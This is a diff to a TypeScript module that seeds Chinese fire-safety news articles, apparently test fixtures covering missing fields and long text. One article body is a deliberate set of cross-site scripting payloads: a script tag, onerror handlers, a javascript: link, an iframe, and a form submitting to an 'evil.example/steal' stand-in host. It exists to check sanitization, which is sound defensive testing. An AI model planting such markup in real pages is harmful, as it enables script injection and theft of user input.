@@ -3,10 +3,10 @@ import { minutesAgo, stamp } from './clock.ts';
 
 export interface Article {
   id: number;
-  img: string;
+  img?: string;
   title: string;
-  describe: string;
-  add_time: string;
+  describe?: string;
+  add_time?: string;
   /** The article as HTML. */
   info: string;
 }
@@ -43,16 +43,33 @@ function body(id: number, title: string, describe: string): string {
     '<p>日常检查中应重点关注以下消防设施：</p>',
     `<table><thead><tr><th>设施</th><th>检查周期</th><th>要求</th></tr></thead><tbody>${rows}</tbody></table>`,
     '<ul><li>保持疏散通道畅通</li><li>不私拉乱接电线</li><li>发现火情立即拨打<strong>119</strong></li></ul>',
+    '<p>灭火器压力表的读数记为<var>P</var>，指针应在绿区。</p>',
     '<p>更多内容请见<a href="https://www.example.org/fire-safety">消防安全知识专栏</a>。</p>',
+    '<p><applogo horizontal></applogo></p>',
   ].join('');
 }
 
+/** Markup that must never run or navigate anything in the app. */
+const HOSTILE = [
+  '<h3>关于规范消防通道管理的通知</h3>',
+  '<p>请各单位自查消防通道占用情况。</p>',
+  '<script>window.__hostile = "script";alert("script")</script>',
+  '<img src="/uploads/news/1-1.svg" onerror="window.__hostile=\'onerror\'" onload="window.__hostile=\'onload\'">',
+  '<img src="x-missing.svg" onerror="window.__hostile=\'onerror\'">',
+  '<p><a href="javascript:window.__hostile=\'link\'">查看附件</a></p>',
+  '<iframe src="https://evil.example/frame"></iframe>',
+  '<form action="https://evil.example/steal"><input name="p"><button>提交</button></form>',
+  '<p style="position:fixed;inset:0">整改期限为十五日。</p>',
+].join('');
+
+/** About two and a half pages of articles, newest first once sorted; a few lack a field. */
 export function seedArticles(now: Date): Article[] {
-  return Array.from({ length: 26 }, (_, i) => {
-    const id = 26 - i;
+  const count = 46;
+  const articles: Article[] = Array.from({ length: count }, (_, i) => {
+    const id = count - i;
     const [title, describe] = TOPICS[i % TOPICS.length];
     const round = Math.floor(i / TOPICS.length);
-    const fullTitle = round === 0 ? title : `${title}（续）`;
+    const fullTitle = round === 0 ? title : `${title}（${'续'.repeat(round)}）`;
     return {
       id,
       img: `/uploads/news/${id}.svg`,
@@ -62,4 +79,12 @@ export function seedArticles(now: Date): Article[] {
       info: body(id, fullTitle, describe),
     };
   });
+  // Rows the list must show without the missing field.
+  delete articles[3].img;
+  delete articles[4].describe;
+  articles[5].describe = `${articles[5].describe ?? ''}${'检查时应逐层逐区记录存在的问题，并在整改后复查确认。'.repeat(3)}`;
+  delete articles[6].add_time;
+  articles[2].title = '关于规范消防通道管理的通知';
+  articles[2].info = HOSTILE;
+  return articles;
 }
